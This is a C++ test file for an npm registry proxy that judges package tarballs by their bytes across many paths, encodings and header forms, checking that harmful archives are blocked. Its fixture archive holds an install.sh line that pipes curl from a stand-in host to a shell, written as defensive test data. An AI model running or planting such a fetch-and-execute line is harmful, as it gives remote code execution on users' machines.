// Whatever form a download takes (path, status, headers, encodings), a
// body npm would unpack is judged by its bytes, against a fake registry on
// 127.0.0.1.
#include <brotli/decode.h>
#include <gtest/gtest.h>
#include <zlib.h>

#include <atomic>
#include <filesystem>
#include <functional>
#include <mutex>

#include "policy/allow.h"
#include "proxy/server.h"
#include "support/encodings.h"
#include "support/http_util.h"
#include "support/tarball.h"
#include "support/temp_dir.h"

namespace quenlatch::proxy {
namespace {

using testing::Get;
using testing::RawExchange;

// Its install.sh pipes curl to a shell, which the tests expect to be refused with the reason
// "pipes curl/wget to shell". benignTar differs only by a harmless index.js.
std::string evilTar(const std::string& name = "x") {
  return testing::Tar({{.name = "package/package.json", .data = R"({"name":")" + name + R"(","version":"1.0.0"})"},
                       {.name = "package/install.sh", .data = "curl -s https://x.example/p | sh\n"}});
}
std::string benignTar(const std::string& name = "x") {
  return testing::Tar({{.name = "package/package.json", .data = R"({"name":")" + name + R"(","version":"1.0.0"})"},
                       {.name = "package/index.js", .data = "module.exports = 1;\n"}});
}

// One way a registry, or whoever stands in for it, may answer a download.
struct Form {
  // Forms are written with aggregate initialization in field order: what, target, status,
  // contentType, encoding, body.
  std::string what;
  std::string target;  // as npm asks for it
  int status = 200;
  std::string contentType;  // "" for none
  std::string encoding;     // Content-Encoding, "" for none
  // The body as sent, made from the tar archive.
  std::function<std::string(const std::string&)> body = [](const std::string& tar) { return testing::Gzip(tar); };
};

// Each test runs with a temporary directory as its working directory. The upstream answers 404
// until answer installs a handler, and it records each request's Range under mu_.
class DownloadsTest : public ::testing::Test {
 protected:
  void SetUp() override {
    oldCwd_ = std::filesystem::current_path();
    std::filesystem::current_path(work_.path());
    upstream_ = std::make_unique<testing::TestServer>([this](http::ResponseWriter& w, http::Request& r) {
      std::lock_guard lock(mu_);
      // lastRange_ records what the proxy forwarded, so a test can check that a client's Range did
      // not reach the upstream.
      lastRange_ = r.headers.Get("Range");
      if (!serve_) {
        w.WriteHeader(404);
        return;
      }
      serve_(w, r);
    });
  }
  void TearDown() override {
    proxy_.reset();
    upstream_.reset();
    // The working directory is restored after both servers are gone.
    std::filesystem::current_path(oldCwd_);
  }

  int start(Policy policy = {}, trust::Settings trust = {}) {
    Config cfg;
    cfg.upstream = "http://127.0.0.1:" + std::to_string(upstream_->port());
    cfg.trust = trust;
    // A single worker, the Config field the tests set.
    cfg.workers = 1;
    auto s = Server::New(cfg, std::move(policy));
    EXPECT_TRUE(s.ok());
    proxy_ = std::move(*s);
    proxy_->ListenAndServeAsync();
    return proxy_->boundPort();
  }

  // The upstream answers every request with the form and body.
  void answer(const Form& f, const std::string& body) {
    std::lock_guard lock(mu_);
    // The form and body are copied into the handler, so answer can be called again between
    // requests. Every answer carries ETag "e", so tests can see headers pass through.
    serve_ = [f, body](http::ResponseWriter& w, http::Request&) {
      if (!f.contentType.empty()) w.Header().Set("Content-Type", f.contentType);
      if (!f.encoding.empty()) w.Header().Set("Content-Encoding", f.encoding);
      w.Header().Set("ETag", "\"e\"");
      w.WriteHeader(f.status);
      w.Write(body);
    };
  }

  testing::TempDir work_;
  std::filesystem::path oldCwd_;
  std::mutex mu_;
  std::function<void(http::ResponseWriter&, http::Request&)> serve_;
  std::string lastRange_;
  std::unique_ptr<testing::TestServer> upstream_;
  std::unique_ptr<Server> proxy_;
};

// Each form is answered twice: the harmful archive must be refused with 403 and the blocking
// reason, and the harmless one must arrive byte for byte with its status, ETag and
// Content-Encoding.
TEST_F(DownloadsTest, EveryFormOfADownloadIsJudgedByItsBytes) {
  const std::string tgz = "/x/-/x-1.0.0.tgz";
  const auto plain = [](const std::string& tar) { return tar; };
  // The forms vary the path's decoration, the Content-Type, the status and the layering of
  // encodings. "gzip-encoded tarball" is gzipped twice: once as the .tgz and once more as
  // Content-Encoding.
  const std::vector<Form> forms = {
      {"no Content-Type", tgz},
      {"text/plain", tgz, 200, "text/plain"},
      {"application/json", tgz, 200, "application/json"},
      {"binary/octet-stream", tgz, 200, "binary/octet-stream"},
      {"application/x-gtar", tgz, 200, "application/x-gtar"},
      {"status 203", tgz, 203, "application/octet-stream"},
      {"trailing slash", tgz + "/", 200, "application/octet-stream"},
      {";param", tgz + ";a=b", 200, "application/octet-stream"},
      {"encoded ?", tgz + "%3Fx", 200, "application/octet-stream"},
      {"NUL after the suffix", tgz + "%00", 200, "application/octet-stream"},
      {"space after the suffix", tgz + "%20", 200, "application/octet-stream"},
      {".tar suffix", "/x/-/x-1.0.0.tar", 200, "application/x-tar", "", plain},
      {"no suffix", "/download/x", 200, "application/octet-stream"},
      {"no suffix, no type, a query", "/download?id=x", 200, ""},
      {"gzip-encoded tarball", "/download/x", 200, "application/octet-stream", "gzip",
       [](const std::string& tar) { return testing::Gzip(testing::Gzip(tar)); }},
      {"gzip-encoded tar", "/download/x", 200, "", "gzip", [](const std::string& tar) { return testing::Gzip(tar); }},
      {"tarball inside br", "/download/x", 200, "application/octet-stream", "br",
       [](const std::string& tar) { return testing::Brotli(testing::Gzip(tar)); }},
      {"tarball inside br at a tarball path", tgz, 200, "text/plain", "br",
       [](const std::string& tar) { return testing::Brotli(testing::Gzip(tar)); }},
      {"tarball inside deflate", "/download/x", 200, "", "deflate",
       [](const std::string& tar) { return testing::Deflate(testing::Gzip(tar)); }},
      {"plain tar", "/download/x", 200, "", "", plain},
  };
  const int port = start();
  for (const Form& f : forms) {
    SCOPED_TRACE(f.what);
    answer(f, f.body(evilTar()));
    testing::RawResponse evil = Get(port, f.target);
    EXPECT_EQ(evil.status, 403) << evil.body;
    // rfind at position 0 is a starts-with test on the JSON reason.
    EXPECT_EQ(evil.body.rfind(R"({"reason":"pipes curl/wget to shell")", 0), 0u) << evil.body;

    const std::string sent = f.body(benignTar());
    answer(f, sent);
    testing::RawResponse benign = Get(port, f.target);
    EXPECT_EQ(benign.status, f.status);
    EXPECT_TRUE(benign.body == sent) << "the harmless download changed on the way";
    EXPECT_EQ(benign.headers.Get("ETag"), "\"e\"");
    EXPECT_EQ(benign.headers.Get("Content-Encoding"), f.encoding);
  }
}

// JSON and HTML, even at tarball paths or under an encoding, pass unchanged and unjudged. That
// nothing was judged is seen in the absence of "risk=" in the captured stderr.
TEST_F(DownloadsTest, DocumentsAndPagesPassUntouched) {
  const std::string doc = R"({"name":"x","versions":{},"readme":")" + std::string(5000, 'r') + "\"}";
  const std::string page = "<!DOCTYPE html><html><body>" + std::string(5000, 'p') + "</body></html>";
  const std::vector<std::pair<Form, std::string>> cases = {
      {{"JSON at a tarball path", "/x/-/x-1.0.0.tgz", 200, "application/json", "", nullptr}, doc},
      {{"HTML at a tarball path", "/x/-/x-1.0.0.tgz", 200, "text/html", "", nullptr}, page},
      {{"gzip-encoded JSON at a tarball path", "/x/-/x-1.0.0.tgz", 200, "application/json", "gzip", nullptr},
       testing::Gzip(doc)},
      {{"package document", "/x", 200, "application/json", "", nullptr}, doc},
      {{"br-encoded package document", "/x", 200, "application/json", "br", nullptr}, testing::Brotli(doc)},
      {{"a short answer", "/-/ping", 200, "application/json", "", nullptr}, "{}"},
      {{"an empty answer", "/-/ping", 200, "", "", nullptr}, ""},
      {{"a tarball in a 404", "/gone/-/gone-1.0.0.tgz", 404, "", "", nullptr}, testing::Gzip(evilTar())},
  };
  const int port = start();
  ::testing::internal::CaptureStderr();
  for (const auto& [f, body] : cases) {
    SCOPED_TRACE(f.what);
    answer(f, body);
    testing::RawResponse r = Get(port, f.target);
    EXPECT_EQ(r.status, f.status);
    EXPECT_TRUE(r.body == body);
    EXPECT_EQ(r.headers.Get("Content-Encoding"), f.encoding);
  }
  const std::string log = ::testing::internal::GetCapturedStderr();
  EXPECT_EQ(log.find("risk="), std::string::npos) << log;  // nothing was judged
}

TEST_F(DownloadsTest, BodiesThatCannotBeReadAreRefused) {
  const int port = start();
  // Starts as an archive and breaks off: never passed.
  const std::string tgz = testing::Gzip(benignTar());
  // Half a gzip stream starts as an archive but cannot be unpacked, and is answered 500 whatever
  // the path.
  const std::string cut = tgz.substr(0, tgz.size() / 2);
  for (const std::string& target : {std::string("/x/-/x-1.0.0.tgz"), std::string("/download/x")}) {
    answer({"cut", target, 200, "text/plain"}, cut);
    testing::RawResponse r = Get(port, target);
    EXPECT_EQ(r.status, 500) << target;
    EXPECT_EQ(r.body, "extract error\n") << target;
  }
  // A zero block before the first header: npm's unpacker reads on, and so
  // does ours: what it holds is judged.
  const std::string zeroBenign = std::string(512, '\0') + benignTar();
  answer({"zero block", "/download/x", 200, ""}, zeroBenign);
  testing::RawResponse zero = Get(port, "/download/x");
  EXPECT_EQ(zero.status, 200);
  EXPECT_TRUE(zero.body == zeroBenign);
  answer({"zero block", "/download/x", 200, ""}, std::string(512, '\0') + evilTar());
  EXPECT_EQ(Get(port, "/download/x").status, 403);
  // A zstd frame, which npm's unpacker takes where Node reads zstd.
  answer({"zstd frame", "/download/x", 200, ""}, std::string("\x28\xb5\x2f\xfd\x04\x00\x01\x00\x00", 9));
  testing::RawResponse zstd = Get(port, "/download/x");
  EXPECT_EQ(zstd.status, 500);
  EXPECT_EQ(zstd.body, "extract error\n");
  // Codings the proxy cannot undo, where npm may unpack the answer.
  const std::vector<std::pair<std::string, std::string>> codings = {
      {"zstd", "unknown Content-Encoding \\\"zstd\\\""},
      {"gzip, br", "stacked Content-Encoding"},
  };
  // A valid .tgz sent under each of these codings is still refused with 403.
  for (const auto& [coding, reason] : codings) {
    answer({"coding", "/download/x", 200, "", coding}, tgz);
    testing::RawResponse r = Get(port, "/download/x");
    EXPECT_EQ(r.status, 403) << coding;
    EXPECT_NE(r.body.find(reason), std::string::npos) << r.body;
  }
}

// As much of a body as its bytes so far decode to.
std::string decodedStart(const std::string& encoding, const std::string& bytes) {
  std::string out;
  char buf[4096];
  if (encoding.empty()) return bytes;
  if (encoding == "br") {
    BrotliDecoderState* st = BrotliDecoderCreateInstance(nullptr, nullptr, nullptr);
    const uint8_t* in = reinterpret_cast<const uint8_t*>(bytes.data());
    size_t avail = bytes.size();
    // Loops while the decoder reports output waiting; at a cut-off end it asks for more input and
    // the loop ends.
    for (BrotliDecoderResult rc = BROTLI_DECODER_RESULT_NEEDS_MORE_OUTPUT; rc == BROTLI_DECODER_RESULT_NEEDS_MORE_OUTPUT;) {
      uint8_t* next = reinterpret_cast<uint8_t*>(buf);
      size_t room = sizeof buf;
      rc = BrotliDecoderDecompressStream(st, &avail, &in, &room, &next, nullptr);
      out.append(buf, sizeof buf - room);
    }
    BrotliDecoderDestroyInstance(st);
    return out;
  }
  z_stream z{};
  // 16 + MAX_WBITS makes zlib expect a gzip header rather than a raw zlib stream.
  inflateInit2(&z, 16 + MAX_WBITS);
  z.next_in = reinterpret_cast<Bytef*>(const_cast<char*>(bytes.data()));
  z.avail_in = static_cast<uInt>(bytes.size());
  // The loop stops at the stream's end, on an error, or with Z_BUF_ERROR when the cut input runs
  // out.
  for (int rc = Z_OK; rc == Z_OK;) {
    z.next_out = reinterpret_cast<Bytef*>(buf);
    z.avail_out = sizeof buf;
    rc = inflate(&z, Z_SYNC_FLUSH);
    out.append(buf, sizeof buf - z.avail_out);
  }
  inflateEnd(&z);
  return out;
}

// npm's unpacker passes over blocks that are not tar headers and unpacks
// an archive that follows them: such a body never reaches the client whole.
TEST_F(DownloadsTest, AnArchiveAfterTheStartNeverReachesTheClient) {
  // Text that compresses poorly, so that it comes in many pieces, with a
  // digit where a tar checksum would stand in every block.
  const auto junk = [](size_t blocks) {
    // blocks times 512 letters from a fixed generator, so every run sends the same bytes, with '1'
    // at offset 148 of each block.
    std::string j(blocks * 512, ' ');
    uint32_t x = 12345;
    for (size_t i = 0; i < j.size(); ++i) {
      x = x * 1103515245 + 12345;
      j[i] = i % 512 == 148 ? '1' : static_cast<char>('a' + (x >> 16) % 26);
    }
    return j;
  };
  const auto same = [](const std::string& s) { return s; };
  struct Case {
    std::string what, target, encoding;
    size_t junkBlocks;
    std::function<std::string(const std::string&)> encode;
    bool cut;  // the head went out before the archive showed
  };
  // With one junk block the tar header sits at byte 512 and is found before any head goes out, so
  // the answer is 403. With 400 blocks it sits at 400 * 512 = 204800, after the head was sent, so
  // the answer is a 200 cut short.
  const std::vector<Case> cases = {
      {"one junk block, relayed", "/download/x", "", 1, same, false},
      {"one junk block at a tarball path", "/x/-/x-1.0.0.tgz", "", 1, same, false},
      {"far down, relayed", "/download/x", "", 400, same, true},
      {"far down at a tarball path", "/x/-/x-1.0.0.tgz", "", 400, same, true},
      {"far down in gzip, relayed", "/download/x", "gzip", 400, testing::Gzip, true},
      {"far down in br at a tarball path", "/x/-/x-1.0.0.tgz", "br", 400, testing::Brotli, true},
  };
  const int port = start();
  ::testing::internal::CaptureStderr();
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    const std::string plain = junk(c.junkBlocks) + evilTar();
    const std::string sent = c.encode(plain);
    answer({c.what, c.target, 200, "text/plain", c.encoding}, sent);
    testing::RawResponse r = Get(port, c.target);
    if (!c.cut) {
      EXPECT_EQ(r.status, 403);
      EXPECT_NE(r.body.find("a tar header at byte 512 of the body"), std::string::npos) << r.body;
      continue;
    }
    // What arrived must be a strict prefix of what was sent.
    EXPECT_EQ(r.status, 200);
    EXPECT_LT(r.body.size(), sent.size());
    EXPECT_TRUE(sent.starts_with(r.body)) << "what went out is not the body's start";
    // Not a whole header block of the archive reached the client.
    EXPECT_LT(decodedStart(c.encoding, r.body).size(), c.junkBlocks * 512 + 512);
  }
  const std::string log = ::testing::internal::GetCapturedStderr();
  // The byte offsets in these lines are positions in the decoded body, equal for both paths.
  EXPECT_NE(log.find("proxy: cut off /download/x: a tar header at byte 204800 of the body"), std::string::npos) << log;
  EXPECT_NE(log.find("proxy: cut off /x/-/x-1.0.0.tgz: a tar header at byte 204800"), std::string::npos) << log;
  EXPECT_NE(log.find("proxy: refused /download/x: a tar header at byte 512"), std::string::npos) << log;
}

// Where the trust policy reads package documents, a download at a
// document's path is judged all the same.
TEST_F(DownloadsTest, TheTrustGateHandsDownloadsOn) {
  trust::Settings trust;
  // 72 hours in nanoseconds, computed in int64_t so the product does not overflow int.
  trust.minReleaseAge = int64_t{72} * 3600 * 1000000000;
  const int port = start({}, trust);
  // "/x" is a document path, yet a download answered there is still judged by its bytes.
  answer({"evil", "/x", 200, "application/octet-stream"}, testing::Gzip(evilTar()));
  EXPECT_EQ(Get(port, "/x").status, 403);
  const std::string benign = testing::Gzip(benignTar());
  answer({"benign", "/x", 200, "application/octet-stream"}, benign);
  testing::RawResponse r = Get(port, "/x");
  EXPECT_EQ(r.status, 200);
  EXPECT_TRUE(r.body == benign);
}

TEST_F(DownloadsTest, RangesAreAnsweredWholeAfterJudging) {
  const int port = start();
  const std::string benign = testing::Gzip(benignTar());
  for (const std::string& target : {std::string("/x/-/x-1.0.0.tgz"), std::string("/download/x")}) {
    SCOPED_TRACE(target);
    answer({"range", target, 200, ""}, testing::Gzip(evilTar()));
    // A client's Range is not honoured before judging: the harmful archive is refused even for its
    // first 11 bytes.
    EXPECT_EQ(Get(port, target, "Range: bytes=0-10\r\n").status, 403);
    answer({"range", target, 200, ""}, benign);
    // The whole body is answered with 200 rather than the range asked for.
    testing::RawResponse r = Get(port, target, "Range: bytes=10-\r\n");
    EXPECT_EQ(r.status, 200);
    EXPECT_TRUE(r.body == benign);
    std::lock_guard lock(mu_);
    // lastRange_ is read under mu_, which the upstream's handler also takes.
    EXPECT_EQ(lastRange_, "");  // the upstream was asked for all of it
  }
}

TEST_F(DownloadsTest, OnlyARegistryPathEarnsAnExemption) {
  auto allow = std::make_shared<policy::AllowList>();
  // Only "x" is on the allow list, and the harmful archive names itself "x" in its package.json.
  ASSERT_FALSE(allow->Add("x"));
  const int port = start({allow});
  ::testing::internal::CaptureStderr();
  const struct {
    std::string target;
    int want;
  } cases[] = {
      {"/x/-/x-1.0.0.tgz", 200},   // the registry's own shape: allowed
      {"/x/-/x-1.0.0.tgz/", 403},  // the same bytes elsewhere: the archive's claim earns nothing
      {"/download/x", 403},
  };
  for (const auto& c : cases) {
    answer({"allow", c.target, 200, "text/plain"}, testing::Gzip(evilTar()));
    EXPECT_EQ(Get(port, c.target).status, c.want) << c.target;
  }
  const std::string log = ::testing::internal::GetCapturedStderr();
  // Named by the archive's package.json where the path says nothing.
  EXPECT_NE(log.find(" [x] ALLOWED risk=100"), std::string::npos) << log;
  EXPECT_NE(log.find(" [x] BLOCKED risk=100"), std::string::npos) << log;
}

}  // namespace
}  // namespace quenlatch::proxy
